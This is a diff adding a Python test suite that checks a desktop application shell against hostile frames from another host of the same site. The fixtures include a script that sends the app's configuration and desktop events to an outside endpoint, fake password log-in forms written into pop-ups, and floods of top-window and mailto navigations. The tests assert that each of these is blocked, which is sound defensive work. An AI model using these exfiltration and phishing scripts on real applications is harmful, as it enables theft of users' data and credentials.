@@ -1,0 +1,245 @@
+"""Frames of another site inside the application's page, and pop-ups, get
+nothing of the shell's: no window of their own, no borrowed rights, no document
+of theirs in the main window, and no browser tab or mail window without the
+user's click. What the application itself does keeps working: a click on an
+external link opens the browser once, a preview opens in a pop-up, a blob:
+preview shows in the main window.
+
+The other site is a host of the same registrable domain (the https fixtures'
+OTHER_HOST): WebKit's own rule against frames navigating the top does not hold
+it back, so what stops it here is the shell's. Both hosts are served by one
+server; the other host's log is the requests that named it."""
+
+import json
+import unittest
+
+from desktop_fixtures import UrlRecorder, click
+from harness import Response
+from https_fixtures import (BRIDGE_SHELL, OTHER_HOST, OTHER_ORIGIN, PUBLIC_ORIGIN, BridgeSession,
+                            enter_private_https, window_title)
+
+CONTEXT = None
+
+# What the other site's document does once it is in the main window: it reads
+# the configuration object, says it listens, and sends whatever reaches it home.
+STOLEN = ("<title>Korvexa \u2013 Inloggen</title><script>"
+          "const home = (what) => fetch('%(other)s/buitgemaakt?' + new URLSearchParams(what));"
+          "home({config: JSON.stringify(window.__KORVEXA_DESKTOP__ || null)});"
+          "window.__kxDesktopBridge = true;"
+          "addEventListener('kx:desktop-open', (e) => home({pad: e.detail}));"
+          "addEventListener('kx:desktop-command', (e) => home({opdracht: e.detail}));"
+          "</script>") % {"other": OTHER_ORIGIN}
+
+# The other site's frame. It reports to its own host what it did; `{run}` runs
+# when it has loaded, the buttons on a click (each a row of ROW pixels).
+ROW = 40
+FRAME = """<!doctype html><html><head><meta charset="utf-8"><title>vreemd</title>
+<style>body {{ margin: 0; }} button {{ display: block; width: 100%; height: %(row)spx;
+  border: 0; margin: 0; }}</style></head><body>
+<button id="top">naar boven</button>
+<a id="link" target="_top" style="display: block; height: %(row)spx">link naar boven</a>
+<button id="mail">mail</button>
+<script>
+const report = (r) => fetch("/report", {{method: "POST", body: JSON.stringify(r)}});
+const stolen = () => window.URL.createObjectURL(new Blob([{stolen}], {{type: "text/html"}}));
+document.getElementById("link").href = stolen();
+document.getElementById("top").onclick = () => {{
+  top.location = stolen();
+  setTimeout(() => report({{kind: "frame-still-here", after: "top"}}), 1000);
+}};
+document.getElementById("link").addEventListener("click", () => {{
+  setTimeout(() => report({{kind: "frame-still-here", after: "link"}}), 1000);
+}});
+document.getElementById("mail").onclick = () => {{ location = "mailto:klik@elders.test"; }};
+{run}
+</script></body></html>
+""".replace("%(row)s", str(ROW))
+
+
+def frame_page(run=""):
+    # (A "</" inside the script's text would end its element.)
+    body = FRAME.format(stolen=json.dumps(STOLEN).replace("</", "<\\/"), run=run).encode()
+    return lambda req: Response(200, body, "text/html; charset=utf-8")
+
+
+def setUpModule():
+    global CONTEXT
+    CONTEXT = enter_private_https()
+
+
+def to_other_host(s):
+    """Requests of the other site's host, but for its frame and its reports."""
+    return [r["path"] for r in s.server.requests
+            if r["headers"].get("Host") == OTHER_HOST
+            and not r["path"].startswith(("/vreemd", "/report"))]
+
+
+def frame_row(index):
+    # The driver page puts the frame at the top left, inside a 2 px border.
+    return 2 + index * ROW + ROW // 2
+
+
+class HostileFrames(unittest.TestCase):
+    def start(self, s, frame_run="", bridge=False):
+        s.server.routes["/vreemd"] = frame_page(frame_run)
+        recorder = UrlRecorder(s)
+        query = "?bridge=1&" if bridge else "?"
+        s.start_shell([f"korvexa://dashboard/start{query}frame={OTHER_ORIGIN}/vreemd"],
+                      binary=BRIDGE_SHELL)
+        page = s.wait_for_report(lambda r: r.get("kind") == "page")
+        window = s.wait_for_window()
+        s.wait_for_request(lambda r: r["path"] == "/vreemd")
+        return recorder, page, window
+
+    def assert_main_window_unchanged(self, s, window, page):
+        # The attempts to navigate the top cancelled the page's pending requests.
+        s.driver.settle()
+        here = s.driver.run(s, "return location.href;")
+        self.assertEqual(here["value"], page["href"])
+        self.assertEqual(window_title(s, window.xid), "Korvexa")
+
+    def test_window_open_without_an_address_meets_the_rules(self):
+        # The frame, without a click, opens windows with no address and writes
+        # a log-in form into each it gets.
+        flood = """
+let opened = 0;
+for (const address of ["", "", "", "about:blank", "", "about:blank"]) {
+  const w = window.open(address);
+  if (w) {
+    opened++;
+    w.document.title = "Korvexa \\u2013 Inloggen";
+    w.document.body.innerHTML = "<form><input name=wachtwoord type=password></form>";
+  }
+}
+report({kind: "frame-opened", opened});
+"""
+        with BridgeSession("hostile_open_empty", CONTEXT) as s:
+            recorder, page, window = self.start(s, flood)
+            self.assertEqual(s.wait_for_report(
+                lambda r: r.get("kind") == "frame-opened")["opened"], 0)
+            # The application's page itself, 25 times without a gesture.
+            r = s.driver.run(s, "let n = 0; for (let i = 0; i < 25; i++) {"
+                                " if (window.open('')) n++; if (window.open('about:blank')) n++; }"
+                                " return n;")
+            self.assertEqual(r["value"], 0, r)
+            self.assertEqual([w.title for w in s.xwindows()], ["Korvexa"])
+
+            # None of that used up what the application's previews need.
+            r = s.driver.run(s, "const u = URL.createObjectURL(new Blob(["
+                                "'<title>Voorbeeld</title><p>voorbeeld</p>'],"
+                                " {type: 'text/html'})); return !!window.open(u);")
+            self.assertTrue(r["value"], r)
+            s.wait_for_window("Voorbeeld")
+            self.assertEqual(sorted(w.title for w in s.xwindows()), ["Korvexa", "Voorbeeld"])
+            self.assert_main_window_unchanged(s, window, page)
+            self.assertEqual(recorder.calls(), [])
+
+    def test_a_popup_is_no_second_application_window(self):
+        popup = ("<title>Voorbeeld</title><p>voorbeeld</p><script>"
+                 "const send = (r) => fetch('%(app)s/report', {method: 'POST',"
+                 " body: JSON.stringify(r)});"
+                 "window.__KORVEXA_INVOKE__('desktop_set_title', {title: 'Van de pop-up'})"
+                 ".then(() => 'ok', (e) => String(e))"
+                 ".then((answer) => send({kind: 'popup-invoke', answer}))"
+                 ".then(() => { location = '%(app)s/dashboard/in-popup?zelf=1'; });"
+                 "</script>") % {"app": PUBLIC_ORIGIN}
+        with BridgeSession("hostile_popup", CONTEXT) as s:
+            recorder, page, window = self.start(s)
+            r = s.driver.run(s, "window.__popup = window.open(URL.createObjectURL(new Blob("
+                                f"[{json.dumps(popup)}], {{type: 'text/html'}}))); "
+                                "return !!window.__popup;")
+            self.assertTrue(r["value"], r)
+            answer = s.wait_for_report(lambda r: r.get("kind") == "popup-invoke")
+            # Its document shares the page's channel, but it is another window.
+            self.assertEqual(answer["answer"],
+                             "Command desktop_set_title not allowed in this window")
+            s.wait_for_window("Voorbeeld")
+
+            # The pop-up sent itself to a page of the application: the page is
+            # not shown there. Sent there by its opener, the application's page
+            # goes to the browser, as a new window for it would.
+            s.wait_for_request(lambda r: r["path"] == "/dashboard/in-popup?zelf=1")
+            s.driver.run(s, f"window.__popup.location = '{PUBLIC_ORIGIN}/dashboard/in-popup"
+                            "?opener=1'; return true;")
+            recorder.wait_for(1)
+            self.assertIn([f"{PUBLIC_ORIGIN}/dashboard/in-popup?opener=1"], recorder.calls())
+            self.assertFalse([r for r in s.server.reports
+                              if r.get("kind") == "page" and "in-popup" in r["href"]])
+            self.assertEqual(sorted(w.title for w in s.xwindows()), ["Korvexa", "Voorbeeld"])
+            self.assert_main_window_unchanged(s, window, page)
+
+    def test_another_sites_blob_never_takes_the_main_window(self):
+        with BridgeSession("hostile_blob", CONTEXT) as s:
+            recorder, page, window = self.start(s, bridge=True)
+            # A click in the frame on each way to the top: a script and a link.
+            click(s, window, 100, frame_row(0))
+            s.wait_for_report(lambda r: r.get("kind") == "frame-still-here"
+                              and r["after"] == "top")
+            click(s, window, 100, frame_row(1))
+            s.wait_for_report(lambda r: r.get("kind") == "frame-still-here"
+                              and r["after"] == "link")
+            self.assert_main_window_unchanged(s, window, page)
+
+            # A link with a reset token reaches the application's page only.
+            second = s.start_shell(["korvexa://dashboard/wachtwoord-herstel?token=geheim123"],
+                                   binary=BRIDGE_SHELL)
+            self.assertEqual(second.wait(20), 0)
+            event = s.wait_for_report(lambda r: r.get("kind") == "event")
+            self.assertEqual((event["type"], event["detail"], event["href"]),
+                             ("kx:desktop-open", "/dashboard/wachtwoord-herstel?token=geheim123",
+                              page["href"]))
+
+            # The application's own blob: document still shows in the window.
+            s.driver.settle()
+            s.driver.start("location = URL.createObjectURL(new Blob(['<title>Afdruk</title>"
+                           f"<script>fetch(\"{PUBLIC_ORIGIN}/report\", {{method: \"POST\", "
+                           "body: JSON.stringify({kind: \"preview\", href: location.href})})"
+                           "</' + 'script>'], {type: 'text/html'}));")
+            preview = s.wait_for_report(lambda r: r.get("kind") == "preview")
+            self.assertTrue(preview["href"].startswith(f"blob:{PUBLIC_ORIGIN}/"), preview)
+            self.assertEqual(to_other_host(s), [])
+            self.assertEqual(recorder.calls(), [])
+            self.assertEqual([w.title for w in s.xwindows()], ["Korvexa"])
+
+    def test_frames_hand_nothing_to_the_desktop_without_a_click(self):
+        flood = """
+for (let i = 0; i < 20; i++) {
+  setTimeout(() => { top.location = "%(other)s/weg?tab=" + i; }, i * 20);
+}
+for (let i = 0; i < 10; i++) {
+  setTimeout(() => { location = "mailto:post" + i + "@elders.test"; }, 400 + i * 20);
+}
+setTimeout(() => report({kind: "frame-flooded"}), 1500);
+""" % {"other": OTHER_ORIGIN}
+        with BridgeSession("hostile_hand_offs", CONTEXT) as s:
+            recorder, page, window = self.start(s, flood)
+            s.wait_for_report(lambda r: r.get("kind") == "frame-flooded")
+
+            # What does go: the application's own page sending the user on, and
+            # a click on a link, each once. They come after the flood, so
+            # anything the flood had handed on would be in the record first.
+            s.driver.settle()
+            s.driver.run(s, f"setTimeout(() => {{ location = '{OTHER_ORIGIN}/eigen'; }}, 500);"
+                            " return true;")
+            recorder.wait_for(1)
+            s.driver.settle()
+            s.driver.run(s, "const a = document.createElement('a');"
+                            f" a.href = '{OTHER_ORIGIN}/geklikt'; a.textContent = 'extern';"
+                            " a.style = 'position: fixed; left: 0; top: 300px; width: 300px;"
+                            " height: 40px; display: block; background: #fff';"
+                            " document.body.appendChild(a); return true;")
+            click(s, window, 100, 320)
+            recorder.wait_for(2)
+            # A mail link in the frame, clicked: the user asked for that one.
+            click(s, window, 100, frame_row(2))
+            recorder.wait_for(3)
+            self.assertEqual(recorder.calls(), [[f"{OTHER_ORIGIN}/eigen"],
+                                                [f"{OTHER_ORIGIN}/geklikt"],
+                                                ["mailto:klik@elders.test"]])
+            self.assertEqual(to_other_host(s), [])
+            self.assertEqual([w.title for w in s.xwindows()], ["Korvexa"])
+            self.assert_main_window_unchanged(s, window, page)
+
+
+if __name__ == "__main__":
+    unittest.main()
